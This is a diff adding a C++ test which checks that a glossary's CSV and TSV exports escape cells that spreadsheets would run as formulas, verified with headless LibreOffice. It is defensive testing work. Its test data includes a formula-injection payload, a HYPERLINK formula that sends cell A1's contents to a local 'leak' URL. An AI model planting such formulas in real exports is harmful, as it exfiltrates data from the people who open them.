@@ -63,6 +63,45 @@ TEST(GlossaryExchange, OtherReadersFindTheSameTerm) {
     }
 }
 
+// Every cell that a spreadsheet would run as a formula, in every column: a real spreadsheet opening the export runs
+// none of them, and the import reads each back as it was written, the apostrophe that marks it as text taken off again.
+TEST(GlossaryExchange, SpreadsheetsRunNoFormulaOfAnExportThatReadsBackUnchanged) {
+    REQUIRE_TOOL("soffice");
+    const auto term = [](std::string text, std::string other) {
+        return GlossaryTermRecord{.id = text,
+                                  .term = text,
+                                  .part_of_speech = other,
+                                  .definition = other,
+                                  .notes = other,
+                                  .replacement = other,
+                                  .translations = {{"de", {"de", other}}}};
+    };
+    const std::vector<GlossaryTermRecord> terms = {
+        term("=HYPERLINK(\"http://127.0.0.1:18761/?leak=\"&A1,\"Click\")", "=1+1"),
+        term("+SUM(1,2)", "-2+3"),
+        term("@SUM(1,2)", "@A1"),
+        term("\t=4+4", "\r=5+5"),
+        term("'=6+6", "''-7+7"),
+        term("'til", "-"),
+    };
+    std::vector<GlossaryTermUpsert> upserts;
+    for (const GlossaryTermRecord& record : terms)
+        upserts.push_back(record.to_upsert());
+    const TempDir folder;
+    for (const auto& [format, filter] :
+         {std::pair(Format::Csv, "CSV:44,34,76"), std::pair(Format::Tsv, "CSV:9,34,76")}) {
+        const std::string text = export_glossary_to_string(kAvoid, terms, format);
+        EXPECT_THAT(read(format, text).terms, testing::ElementsAreArray(upserts)) << text;
+
+        const Path file = folder.write(format == Format::Csv ? "terms.csv" : "terms.tsv", text);
+        output_of({"soffice", "--headless", "--infilter=" + std::string(filter), "--convert-to", "fods", "--outdir",
+                   folder.path().native(), file.native()});
+        const std::string sheet = folder.read("terms.fods");
+        EXPECT_THAT(sheet, HasSubstr("HYPERLINK")) << "the cells are there as text";
+        EXPECT_THAT(sheet, testing::Not(HasSubstr("table:formula")));
+    }
+}
+
 TEST(GlossaryExchange, TheTbxOfATermWithAControlCharacterIsXmlAndSaysWhatItCouldNotCarry) {
     REQUIRE_TOOL("xmllint");
     // Stored before such characters were refused.
